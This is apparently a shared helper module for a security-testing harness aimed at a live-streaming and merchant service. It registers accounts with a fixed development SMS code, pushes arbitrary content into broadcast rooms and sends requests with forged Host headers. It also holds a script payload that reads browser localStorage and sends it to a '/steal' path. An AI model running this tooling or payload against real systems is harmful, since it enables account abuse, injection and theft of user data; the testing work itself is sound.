// What every attack shares: the options, the service's paths, the record of tries and failures, and the
// calls that register a merchant, open a room and broadcast into it.
import http from 'node:http';

const args = process.argv.slice(2);
export const option = (name, fallback) => {
  const at = args.indexOf(`--${name}`);
  return at >= 0 && args[at + 1] ? args[at + 1] : fallback;
};
export const base = new URL(option('url', 'http://127.0.0.1:8801/'));
/** The viewer pages' own origin: `--viewer-url`, else the port after the service's. */
export const viewerBase = new URL(
  option('viewer-url', `${base.protocol}//${base.hostname}:${Number(base.port || 80) + 1}/`),
);
export const pid = option('pid', '');

export const API = {
  sendCode: 'auth/auth/api/doSendSms?route=auth',
  login: 'auth/appAuth/api/appLoginOrRegister?route=auth',
  createRoom: 'webSocket/liveRoom/api/updateLiveRoom?route=webSocket',
  stopRoom: 'webSocket/liveRoom/api/updateLiveRoomEnd?route=webSocket',
  historyList: 'webSocket/liveHistory/api/queryLiveHistoryListByUser?route=webSocket',
  historyDetail: 'webSocket/liveHistory/api/findLiveHistory?route=webSocket',
  chat: 'webSocket/liveChat/api/queryLiveChatList?route=webSocket',
  upload: 'file/file/api/uploadImg?route=file',
  goods: 'goods/goods/api/queryGoodsList?route=goods',
  saveProduct: 'goods/goods/api/saveGoods?route=goods',
  member: 'member/memberUser/api/memberDetail?route=member',
  liveInfo: 'webSocket/webSocketApi/api/findLiveRoomByIdAPi?route=webSocket',
  viewerList: 'webSocket/liveJoinPerson/api/queryLiveJoinPersonList?route=webSocket',
  device: 'base/user/api/addDeviceId',
  updateMember: 'member/memberUser/api/updateUserInfo?route=member',
};
export const SMS_PER_ADDRESS = Number(option('sms-per-address', '5'));
export const VIEWER_JOINS_PER_MINUTE = Number(option('viewer-joins-per-minute', '10'));
/** The numbers this run had codes sent to. */
export const numbersSent = new Set();

/** Per category, in the order first met: how many were tried, how many got through, and what got through. */
export const results = new Map();
export function record(category, what, failed, detail = '') {
  if (!results.has(category)) results.set(category, { tries: 0, failures: 0, notes: [] });
  const entry = results.get(category);
  entry.tries += 1;
  if (failed) {
    entry.failures += 1;
    entry.notes.push(`${what}${detail ? `: ${detail}` : ''}`);
  }
}

export async function call(path, init = {}) {
  try {
    // The viewer page's calls go to its own origin, as the page makes them.
    const origin = /^\/?watch\//.test(path) ? viewerBase : base;
    const response = await fetch(new URL(path, origin), { redirect: 'manual', ...init });
    const text = await response.text();
    let json = null;
    try {
      json = JSON.parse(text);
    } catch {
      // not JSON
    }
    return { status: response.status, headers: response.headers, text, json };
  } catch (error) {
    return { status: 0, headers: new Headers(), text: String(error), json: null };
  }
}

export const form = (fields, headers = {}) => ({
  method: 'POST',
  headers: { 'content-type': 'application/x-www-form-urlencoded', ...headers },
  body: new URLSearchParams(fields).toString(),
});

/** A request with a Host header of our choosing (fetch will not send one). */
export function rawGet(path, headers) {
  return new Promise((resolve) => {
    const request = http.get(new URL(path, base), { headers }, (response) => {
      let text = '';
      response.setEncoding('utf8');
      response.on('data', (chunk) => (text += chunk));
      response.on('end', () => resolve({ status: response.statusCode, headers: response.headers, text }));
    });
    request.on('error', (error) => resolve({ status: 0, headers: {}, text: String(error) }));
  });
}

/** Any phone number registers with the development code. */
export async function register(phone) {
  const sent = await call(
    API.sendCode,
    form({ mobilePhone: phone, terminalName: 'app', imgCode: '', key: '1' }),
  );
  if (sent.json?.code === '10000') numbersSent.add(phone);
  const reply = await call(
    API.login,
    form({ mobilePhone: phone, smsCode: option('code', '123456'), terminalName: 'app' }),
  );
  const token = reply.json?.data?.token;
  if (typeof token !== 'string') throw new Error(`could not register ${phone}: ${reply.text.slice(0, 200)}`);
  return token;
}

export const randomPhone = () => `139${String(Math.floor(Math.random() * 1e8)).padStart(8, '0')}`;

export async function openRoom(token, products = '[]') {
  const reply = await call(
    API.createRoom,
    form(
      { roomName: '直播', roomDescribe: '', roomImg: '', endimg: '', liveRoomProductsData: products },
      { token },
    ),
  );
  return reply;
}

export async function broadcast(token, type, body) {
  const room = (await openRoom(token)).json?.data;
  if (!room) return null;
  const headers = {};
  if (type !== null) headers['content-type'] = type;
  const pushed = await call(room.pushAddr, { method: 'POST', headers, body });
  const stopped = await call(API.stopRoom, form({ liveRoomId: room.liveRoomId }, { token }));
  return { room, pushed, stop: stopped.json?.data ?? null };
}

/** A page that would run a script wherever it is served as one. */
export const SCRIPT_PAGE = '<!doctype html><script>fetch("/steal?"+localStorage.length)</script>';
